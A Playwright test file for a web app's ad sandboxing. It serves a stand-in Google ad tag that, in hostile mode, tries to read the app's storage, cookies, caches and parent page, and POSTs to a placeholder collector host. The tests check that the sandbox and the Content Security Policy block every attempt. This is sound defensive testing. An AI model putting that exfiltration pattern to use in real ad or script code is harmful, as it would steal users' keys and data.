// The ad tag runs only in a sandboxed frame of an opaque origin. Google's tag serves nothing
// here (no network), so a stand-in is served in its place: it renders an ad as the tag would,
// and also does what a hostile copy of the tag would try.
import type { Page, Request } from '@playwright/test';
import { dashboardCard, debugLog, expect, openFirstLaunch, pressBack, test } from './helpers';
import { openOperation } from './operations_helpers';

const gptSource = 'https://securepubads.g.doubleclick.net/tag/js/gpt.js';

/** Runs in the ad page in place of Google Publisher Tag; a hostile one also tries its worst. */
function adTagStandIn(hostile: boolean) {
  type Listener = (event: { slot: object; isEmpty: boolean; size: number[] }) => void;
  const page = window as unknown as {
    googletag?: { cmd?: Array<() => void> };
    attempts: Record<string, string>;
  };
  const attempts: Record<string, string> = {};
  page.attempts = attempts;
  const attempt = (name: string, run: () => unknown) => {
    try {
      Promise.resolve(run()).then(
        (value) => (attempts[name] = `got ${String(value)}`),
        (error: Error) => (attempts[name] = error.name),
      );
    } catch (error) {
      attempts[name] = (error as Error).name;
    }
  };
  // What a hostile tag is after: the store, the app's page, the precache, and a way out.
  if (hostile) {
    attempt('indexedDB', () => indexedDB.open('tessel').readyState);
    attempt('localStorage', () => localStorage.length);
    attempt('cookie', () => document.cookie);
    attempt('caches', () => caches.keys());
    attempt('parentDocument', () => window.parent.document.body.innerText);
    attempt('post', () => fetch('https://collector.invalid/keys', { method: 'POST', body: 'x' }));
  }

  // And the part of the tag the ad page uses, rendering a stand-in ad.
  const listeners: Listener[] = [];
  let slot: { size: number[] } | null = null;
  const pubads = {
    setForceSafeFrame: () => pubads,
    addEventListener: (_type: string, listener: Listener) => void listeners.push(listener),
  };
  const queued = page.googletag?.cmd ?? [];
  const tag = {
    cmd: { push: (command: () => void) => command() },
    pubads: () => pubads,
    enableServices: () => {},
    defineSlot: (_unit: string, sizes: number[] | number[][]) => {
      const size = Array.isArray(sizes[0]) ? (sizes[0] as number[]) : (sizes as number[]);
      slot = { size, addService: () => slot } as { size: number[] };
      return slot;
    },
    display: (id: string) => {
      const emit = (isEmpty: boolean) =>
        listeners.forEach((listener) => listener({ slot: slot!, isEmpty, size: slot!.size }));
      const ad = document.createElement('button');
      ad.textContent = 'Stand-in ad';
      // The creative ends itself: the slot empties, as when an ad is withdrawn.
      ad.onclick = () => emit(true);
      document.getElementById(id)!.append(ad);
      setTimeout(() => emit(false));
    },
    destroySlots: () => true,
  };
  (window as unknown as { googletag: typeof tag }).googletag = tag;
  queued.forEach((command) => command());
}

/** Nothing beyond the app's server, except the stand-in in the tag's place. */
async function serveAdTagStandIn(
  page: Page,
  { hostile }: { hostile: boolean },
): Promise<Request[]> {
  const outside: Request[] = [];
  await page.route(
    (url) => url.hostname !== '127.0.0.1' && url.hostname !== 'localhost',
    (route) => {
      outside.push(route.request());
      return route.abort('internetdisconnected');
    },
  );
  await page.route(gptSource, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      // The ad page loads the tag as a CORS request, from its opaque origin.
      headers: { 'access-control-allow-origin': '*' },
      body: `(${adTagStandIn.toString()})(${hostile});`,
    }),
  );
  return outside;
}

function adFrameOf(page: Page) {
  return page.frames().find((frame) => new URL(frame.url()).pathname === '/ad-frame.html');
}

test('the server sends the app and the ad page each their own policy as a header', async ({
  page,
}) => {
  const app = (await page.request.get('/')).headers()['content-security-policy'];
  expect(app).toContain("script-src 'self' 'wasm-unsafe-eval';");
  expect(app).toContain("frame-ancestors 'none'");
  expect(app).toContain("frame-src 'self';");
  expect(app).not.toContain('doubleclick');
  const adPage = (await page.request.get('/ad-frame.html')).headers()['content-security-policy'];
  expect(adPage).toMatch(/script-src 'sha256-[^']+' 'strict-dynamic'/);
  expect(adPage).toContain('connect-src https://*.doubleclick.net');
  expect(adPage).not.toContain("'self'; ");
  // The key lookup worker reaches any https host and the build's stand-in; the page does not.
  expect(app).toContain("connect-src 'self' https://firestore.googleapis.com;");
  const lookupWorker = (await page.request.get('/key-lookup-worker.js')).headers()[
    'content-security-policy'
  ];
  expect(lookupWorker).toMatch(/^default-src 'none'; connect-src https: /);
  expect(lookupWorker).not.toContain("'self'");
  expect(lookupWorker).not.toContain('script-src');
});

test('a hostile ad tag in the banner frame reads nothing of the app and cannot send', async ({
  page,
  contentSecurityPolicy,
}) => {
  // Its one way out is refused by the ad page's policy: that violation is the point here.
  contentSecurityPolicy.allow(/collector\.invalid/);
  const outside = await serveAdTagStandIn(page, { hostile: true });
  await openFirstLaunch(page);
  await page.getByRole('button', { name: 'Settings' }).tap();
  const bannerArea = page.locator('aside[aria-label="Advertisement"]');
  await expect(bannerArea).toHaveCSS('height', '70px');

  const frame = page.locator('aside[aria-label="Advertisement"] iframe');
  expect(await frame.getAttribute('sandbox')).toBe(
    'allow-scripts allow-popups allow-popups-to-escape-sandbox',
  );
  const ad = adFrameOf(page)!;
  await expect(ad.getByRole('button', { name: 'Stand-in ad' })).toBeVisible();
  expect(await ad.evaluate(() => self.origin)).toBe('null');
  await expect
    .poll(() =>
      ad.evaluate(() => Object.keys((window as unknown as { attempts: object }).attempts)),
    )
    .toHaveLength(6);
  expect(await ad.evaluate(() => (window as unknown as { attempts: object }).attempts)).toEqual({
    indexedDB: 'SecurityError',
    localStorage: 'SecurityError',
    cookie: 'SecurityError',
    caches: 'SecurityError',
    parentDocument: 'SecurityError',
    post: 'TypeError',
  });
  // The policy stopped the request before it left: the network never saw it.
  expect(outside.map((request) => request.url())).not.toContain('https://collector.invalid/keys');
  await expect(page.getByRole('heading', { name: 'Settings', level: 1 })).toBeVisible();
});

test('an interstitial goes load, loaded, show, closed through its frame', async ({ page }) => {
  await serveAdTagStandIn(page, { hostile: false });
  await openFirstLaunch(page);
  const loadedLines = async () =>
    (await debugLog(page)).filter((line) => line.startsWith('InterstitialAd(')).length;
  const overlay = page.getByRole('dialog', { name: 'Advertisement' });

  // One leave in three shows the ad: leave the screen until it does.
  for (let visit = 1; !(await overlay.isVisible()); visit++) {
    expect(visit, 'an ad shown within 30 leaves').toBeLessThanOrEqual(30);
    const before = await loadedLines();
    await openOperation(page, 'Encrypt', 'Encrypt Message');
    await expect.poll(loadedLines).toBe(before + 1);
    await pressBack(page);
    await expect(dashboardCard(page, 'Encrypt')).toBeVisible();
  }
  expect(await debugLog(page)).toContain('InterstitialAd(/6499/example/interstitial) loaded.');
  const ad = overlay.locator('iframe').contentFrame();
  await expect(ad.getByRole('button', { name: 'Stand-in ad' })).toBeVisible();
  await expect(overlay.getByRole('button', { name: 'Close ad' })).toBeFocused();

  // The creative ends itself; the frame says so and the overlay goes.
  await ad.getByRole('button', { name: 'Stand-in ad' }).tap();
  await expect(overlay).toHaveCount(0);
  await expect(page.locator('iframe')).toHaveCount(0);
  await dashboardCard(page, 'Encrypt').tap();
  await expect(page.getByRole('heading', { name: 'Encrypt Message' })).toBeVisible();
});
